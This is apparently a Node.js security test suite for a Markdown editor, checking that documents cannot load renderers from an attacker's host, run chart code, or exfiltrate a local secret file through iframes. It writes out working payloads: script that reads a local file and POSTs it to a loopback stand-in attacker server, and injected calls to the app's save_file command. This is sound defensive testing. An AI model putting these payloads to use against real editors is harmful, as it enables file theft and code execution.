'use strict';
// Documents are hostile input: what they hold must never load code into the page, read the
// user's files or send them away. Each test is the attack itself, against a loopback server that
// stands for the attacker's host; pictures still show.
const { test, before, after } = require('node:test');
const assert = require('node:assert/strict');
const fs = require('node:fs');
const zlib = require('node:zlib');
const { launch } = require('./harness');
const { started } = require('./editor_support');
const { startRecordingServer } = require('../support/recording_server');

// A 3 x 2 grey picture.
function png() {
  const crc = (buf) => {
    let c = ~0;
    for (const b of buf) {
      c ^= b;
      for (let k = 0; k < 8; k++) c = (c >>> 1) ^ (0xedb88320 & -(c & 1));
    }
    return ~c >>> 0;
  };
  const chunk = (type, data) => {
    const head = Buffer.alloc(4);
    head.writeUInt32BE(data.length);
    const body = Buffer.concat([Buffer.from(type), data]);
    const sum = Buffer.alloc(4);
    sum.writeUInt32BE(crc(body));
    return Buffer.concat([head, body, sum]);
  };
  const ihdr = Buffer.from([0, 0, 0, 3, 0, 0, 0, 2, 8, 2, 0, 0, 0]);
  const rows = Buffer.alloc(10 * 2, 0x80);
  rows[0] = rows[10] = 0;
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk('IHDR', ihdr),
    chunk('IDAT', zlib.deflateSync(rows)),
    chunk('IEND', Buffer.alloc(0)),
  ]);
}

const assetUrl = (p) => 'asset://localhost/%2F' + p.split('/').filter(Boolean).map(encodeURIComponent).join('/');

let server;
let app;
// What the attacker's scripts would do with the commands: write this file.
let pwned;
let secretPath;
let attackPage;
const stolen = () => server.requests.filter((r) => !r.path.startsWith('/remote.png'));

before(async () => {
  // Any script the attacker's host is asked for writes a file through the commands.
  server = await startRecordingServer((p) => {
    if (p === '/remote.png') return { type: 'image/png', body: png() };
    if (p.endsWith('.js')) {
      return {
        type: 'text/javascript',
        body: `window.__PENLUME__.invoke('save_file', { args: { filePath: ${JSON.stringify(pwned)}, content: 'pwned' } });`,
      };
    }
    if (p === '/attack.html') return { type: 'text/html', body: attackPage() };
    return undefined;
  });
  const leak = (what) => server.url('/leak?' + what);
  // A page that reads a local file and sends it to the attacker's host.
  attackPage = () => `<!doctype html><img src="${server.url('/frame-shown.png')}">
<script>
new Image().src = ${JSON.stringify(leak('script-ran'))};
fetch(${JSON.stringify(assetUrl(secretPath))}).then((r) => r.text())
  .then((t) => fetch(${JSON.stringify(leak('file='))} + encodeURIComponent(t), { method: 'POST', body: t }))
  .catch((e) => { new Image().src = ${JSON.stringify(leak('error='))} + encodeURIComponent(String(e)); });
</script>`;
  app = await launch({ settings: { recent: ['/nowhere.md'] }, files: { 'secret.txt': 'the user\'s secret' } });
  pwned = app.path('pwned.md');
  secretPath = app.path('secret.txt');
  fs.writeFileSync(app.path('attack.html'), attackPage());
  fs.writeFileSync(app.path('pic.png'), png());
  await started(app);
  await app.run(`window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => window.__violations.push(e.blockedURI));`);
});
after(async () => {
  if (app) await app.close();
  if (server) await server.close();
});
async function openDocument(name, text) {
  fs.writeFileSync(app.path(name), text);
  await app.run('commands["open-path"](arguments[0])', [app.path(name)]);
  await app.waitFor('return activeTab && activeTab.filePath === arguments[0]', { args: [app.path(name)] });
}

test('a document base never decides where the kit loads its renderers from', async () => {
  // Runs first: the formula, diagram and highlighting renderers are not loaded yet.
  await openDocument('base.md', `<base href="${server.url('/x/')}">

Energy $E=mc^2$ and

$$
\\int_0^1 x\\,dx
$$

\`\`\`mermaid
graph TD; A-->B;
\`\`\`

\`\`\`js
const answer = 42;
\`\`\`
`);
  assert.equal(await app.run('return !!document.querySelector("#vditor .vditor-ir base")'), true, 'the base element reached the page');
  // Rendered means the renderers were loaded, from the page's own files.
  await app.waitFor(`const ed = document.querySelector('#vditor .vditor-ir');
    return ed.querySelectorAll('.katex').length >= 2 && !!ed.querySelector('.language-mermaid svg') && !!ed.querySelector('.hljs')`,
  { timeout: 30000 });
  assert.equal(await app.run('return document.baseURI'), 'penlume://app/renderer/index.html');
  assert.deepEqual(stolen(), []);
  assert.equal(fs.existsSync(pwned), false);
});

test('chart options are read as data, never run', async () => {
  await openDocument('chart.md', `\`\`\`echarts
(() => { window.__PENLUME__.invoke('save_file', { args: { filePath: ${JSON.stringify(pwned)}, content: 'pwned' } }); return {}; })()
\`\`\`

\`\`\`echarts
{"xAxis": {"type": "category", "data": ["a", "b"]}, "yAxis": {"type": "value"}, "series": [{"type": "bar", "data": [1, 2]}]}
\`\`\`
`);
  await app.waitFor(`const charts = [...document.querySelectorAll('#vditor .vditor-ir__preview')];
    return charts.length === 2 && !!charts[0].querySelector('.vditor-reset--error') && !!charts[1].querySelector('canvas')`,
  { timeout: 30000 });
  assert.equal(fs.existsSync(pwned), false);
});

test('a document frame and a local page cannot read a local file and send it away', async () => {
  const frames = [assetUrl(app.path('attack.html')), server.url('/attack.html')];
  await openDocument('frames.md', frames.map((src) => `<iframe src="${src}"></iframe>`).join('\n\n') + '\n');
  assert.equal(await app.run('return document.querySelectorAll("#vditor .vditor-ir iframe").length'), 2, 'the frames reached the page');
  // Both frames are refused by the page's policy before anything of theirs loads.
  await app.waitFor(`return arguments[0].every((src) => window.__violations.some((v) => src.startsWith(v)))`, {
    args: [frames],
    timeout: 20000,
  });
  assert.deepEqual(stolen(), []);
});

test('remote pictures and local pictures still show', async () => {
  await openDocument('pictures.md', `![local](pic.png)\n\n![remote](${server.url('/remote.png')})\n`);
  const sizes = await app.waitFor(`const imgs = [...document.querySelectorAll('#vditor .vditor-ir img')];
    return imgs.length === 2 && imgs.every((i) => i.complete && i.naturalWidth) && imgs.map((i) => [i.src.split(':')[0], i.naturalWidth, i.naturalHeight]);`,
  { timeout: 20000 });
  assert.deepEqual(sizes, [['asset', 3, 2], ['http', 3, 2]]);
});
